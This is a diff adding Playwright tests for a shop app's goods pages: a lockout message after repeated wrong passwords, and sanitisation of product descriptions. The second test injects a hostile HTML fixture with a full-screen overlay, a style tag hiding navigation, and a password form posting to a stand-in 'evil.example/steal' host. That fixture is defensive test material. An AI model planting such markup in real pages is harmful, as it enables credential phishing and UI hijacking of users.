@@ -117,6 +117,23 @@ test.describe('goods', () => {
     await expect(page.getByTestId('number-jpan')).toHaveCount(0)
   })
 
+  // The keypad's refusal after too many wrong passwords read "您的操作过于频繁" instead of the server's reason.
+  test('after too many wrong passwords the refusal says so in the server\'s words', async ({ page }) => {
+    const goods = await openGoods(page)
+    await goods.getByTestId('goods-more').scrollIntoViewIfNeeded()
+    for (let i = 0; i < 5; i++) {
+      await card(page, '丝绒哑光口红').click()
+      const answered = page.waitForResponse(res => res.url().includes('/api/goods/password/'))
+      await typeDigits(page, '000000')
+      expect((await answered).status()).toBe(403)
+      await expect(page.getByText('访问密码错误', { exact: true })).toBeVisible()
+    }
+    await card(page, '丝绒哑光口红').click()
+    await typeDigits(page, '112233')
+    await expect(page.getByText('访问密码错误次数过多，请15分钟后再试')).toBeVisible()
+    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/goods/index')
+  })
+
   test('a brand whose title has "&", "%" and "#" opens whole; a brand without goods shows nothing', async ({ page }) => {
     await openGoods(page)
     await topPage(page).getByTestId('goods-brand').filter({ hasText: '甜&咸 100%#小食' }).click()
@@ -165,6 +182,31 @@ test.describe('goods', () => {
     await page.waitForFunction(() => performance.now() > 1500)
     expect(await page.evaluate(() => (window as { __stolen?: unknown }).__stolen)).toBeUndefined()
   })
+})
+
+// A description drew a fixed full-screen block over the back button, and a form with a password box posting elsewhere.
+test('a description stays inside its card: no form, no block placed over the app, its own colours kept', async ({ page }) => {
+  await openGoods(page)
+  await page.route(/\/api\/goods\/\d+\?password=/, async (route) => {
+    const answer = await route.fetch()
+    const body = await answer.json()
+    body.goods_detail = '<p id="kept" style="color: rgb(245, 108, 108); text-align: center">好物推荐</p>'
+      + '<div id="cover" style="position: fixed; inset: 0; z-index: 9999; background: red">全屏</div>'
+      + '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>'
+      + '<style>.van-nav-bar { display: none }</style>'
+    await route.fulfill({ response: answer, json: body })
+  })
+  await card(page, '招牌杨枝甘露 大杯').click()
+  const detail = topPage(page)
+  const rich = detail.getByTestId('detail-rich')
+  await expect(rich.locator('#kept')).toHaveCSS('color', 'rgb(245, 108, 108)')
+  await expect(rich.locator('form, input, button, style')).toHaveCount(0)
+  // The block stays in the card's flow: the back arrow is still what a tap there reaches.
+  const back = detail.locator('.van-nav-bar__left')
+  await expect(back).toBeVisible()
+  const box = (await back.boundingBox())!
+  expect(await page.evaluate(({ x, y }) => !!document.elementFromPoint(x, y)?.closest('.van-nav-bar__left'), { x: box.x + box.width / 2, y: box.y + box.height / 2 })).toBe(true)
+  expect(await rich.locator('#cover').evaluate(el => getComputedStyle(el).position)).toBe('static')
 })
 
 test.describe('templates of goods', () => {
